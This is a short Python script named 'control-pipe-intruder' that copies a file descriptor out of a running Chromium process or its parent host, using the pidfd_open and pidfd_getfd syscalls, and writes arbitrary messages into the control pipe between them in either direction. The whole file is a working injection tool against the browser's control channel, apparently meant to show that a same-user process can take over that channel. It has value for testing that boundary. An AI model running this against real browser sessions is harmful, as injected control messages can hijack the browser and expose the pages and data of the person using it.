#!/usr/bin/env python3
"""Writes into the control channel between the host and one of its Chromiums, as a process of the
same user with the rights to copy another process's descriptors (pidfd_getfd) can.

    control-pipe-intruder.py <chromium pid> inbound|outbound <message>...

"inbound" writes each message into the stream the host reads (Chromium's descriptor 4); "outbound"
writes it into the stream Chromium reads (the host's end of Chromium's descriptor 3, found as the
peer of that socket). Each message is followed by the NUL byte that ends a message on the pipe.
"""
import ctypes
import os
import re
import subprocess
import sys

SYS_PIDFD_OPEN = 434
SYS_PIDFD_GETFD = 438
libc = ctypes.CDLL(None, use_errno=True)


def copy_descriptor(pid, fd):
    pidfd = libc.syscall(SYS_PIDFD_OPEN, pid, 0)
    if pidfd < 0:
        raise OSError(ctypes.get_errno(), 'pidfd_open')
    try:
        copied = libc.syscall(SYS_PIDFD_GETFD, pidfd, fd, 0)
        if copied < 0:
            raise OSError(ctypes.get_errno(), 'pidfd_getfd')
        return copied
    finally:
        os.close(pidfd)


def socket_inode(pid, fd):
    match = re.fullmatch(r'socket:\[(\d+)\]', os.readlink(f'/proc/{pid}/fd/{fd}'))
    if not match:
        raise SystemExit(f'descriptor {fd} of {pid} is no socket')
    return match.group(1)


def peer_inode(inode):
    """The other end of a connected Unix socket, as `ss` reads it from the kernel."""
    for line in subprocess.run(['ss', '-xn'], capture_output=True, text=True, check=True).stdout.splitlines():
        fields = line.split()
        if len(fields) >= 8 and fields[5] == inode:
            return fields[7]
    raise SystemExit(f'no peer of socket {inode}')


def host_descriptor(host, inode):
    for name in os.listdir(f'/proc/{host}/fd'):
        try:
            if os.readlink(f'/proc/{host}/fd/{name}') == f'socket:[{inode}]':
                return int(name)
        except OSError:
            pass
    raise SystemExit(f'the host {host} holds no socket {inode}')


def main():
    chromium, direction, messages = int(sys.argv[1]), sys.argv[2], sys.argv[3:]
    if direction == 'inbound':
        target = copy_descriptor(chromium, 4)
    else:
        with open(f'/proc/{chromium}/status') as status:
            host = int(re.search(r'^PPid:\s+(\d+)$', status.read(), re.M).group(1))
        target = copy_descriptor(host, host_descriptor(host, peer_inode(socket_inode(chromium, 3))))
    try:
        for message in messages:
            os.write(target, message.encode('utf-8') + b'\0')
    finally:
        os.close(target)


main()
